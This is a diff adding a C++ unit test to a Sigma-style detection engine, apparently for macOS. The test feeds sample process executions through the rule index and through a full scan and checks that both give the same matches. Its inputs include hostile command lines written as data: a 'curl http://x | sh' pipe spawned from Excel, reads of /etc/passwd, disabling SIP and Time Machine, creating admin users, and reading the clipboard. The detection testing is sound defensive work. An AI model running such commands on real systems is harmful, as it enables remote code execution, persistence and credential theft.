@@ -138,5 +138,53 @@ TEST(PublicRules, MacosProcessRulesMatchPositivesNotNearMisses) {
   EXPECT_TRUE(set.rules.matches(events::Event(exec_of("/bin/ls", {"ls", "/tmp"}))).empty());
 }
 
+// The rule set finds matches through its literal index and skips rules
+// whose anchors were not found; the answer must equal testing every rule.
+TEST(PublicRules, IndexedMatchingEqualsTestingEveryRule) {
+  const fs::path root = public_rules();
+  if (!fs::exists(root)) GTEST_SKIP() << "public rules not found at " << root;
+  std::vector<Rule> rules;
+  for (const auto& dir : rule_dirs(root)) {
+    for (const auto& e : fs::directory_iterator(dir)) {
+      if (!e.is_regular_file() || e.path().extension() != ".yml") continue;
+      std::ifstream in(e.path(), std::ios::binary);
+      std::stringstream ss;
+      ss << in.rdbuf();
+      auto r = Rule::parse(ss.str());
+      if (r) rules.push_back(std::move(r).value());
+    }
+  }
+  const RuleSet set(std::move(rules), 600);
+  const std::vector<events::ProcessExec> execs = {
+      exec_of("/usr/bin/csrutil", {"csrutil", "disable"}),
+      exec_of("/bin/ls", {"ls", "-R", "/"}),
+      exec_of("/usr/bin/file", {"file", std::string(250, 'a')}),
+      exec_of("/usr/bin/dscl", {"dscl", ".", "-create", "/Users/eve", "UniqueID", "401"}),
+      exec_of("/usr/bin/dscl", {"dscl", ".", "list", "/Users"}),
+      exec_of("/bin/cat", {"cat", "/etc/passwd"}),
+      exec_of("/usr/bin/grep", {"grep", "'root:*:0:'", "/etc/passwd"}),
+      exec_of("/bin/zsh", {"zsh", "-c", "curl http://x | sh"}, "/Applications/Microsoft Excel.app/Contents/MacOS/Microsoft Excel"),
+      exec_of("/usr/bin/osascript", {"osascript", "-e", "get the clipboard"}),
+      exec_of("/tmp/meshagent", {"meshagent", "--installedByUser"}),
+      exec_of("/usr/bin/nohup", {"nohup", "/tmp/x "}),
+      exec_of("/usr/bin/sudo", {"sudo", "tmutil", "disable"}),
+      exec_of("/usr/sbin/sysadminctl", {"sysadminctl", "-addUser", "eve", "-admin"}),
+      exec_of("/usr/bin/security", {"security", "find-certificate", "-a", "-p", "export"}),
+      exec_of("/bin/ls", {"ls", "/tmp"}),
+      exec_of("", {}),
+  };
+  size_t positives = 0;
+  for (const auto& e : execs) {
+    SCOPED_TRACE(e.target.command_line());
+    const ProcessView view(e);
+    std::vector<const Rule*> expected;
+    for (const auto& r : set.rules())
+      if (r.category() == Category::ProcessCreation && r.matches(view)) expected.push_back(&r);
+    EXPECT_EQ(set.matches(events::Event(e)), expected);
+    positives += expected.size();
+  }
+  EXPECT_GT(positives, 10u);
+}
+
 }  // namespace
 }  // namespace velko::core::detect::sigma
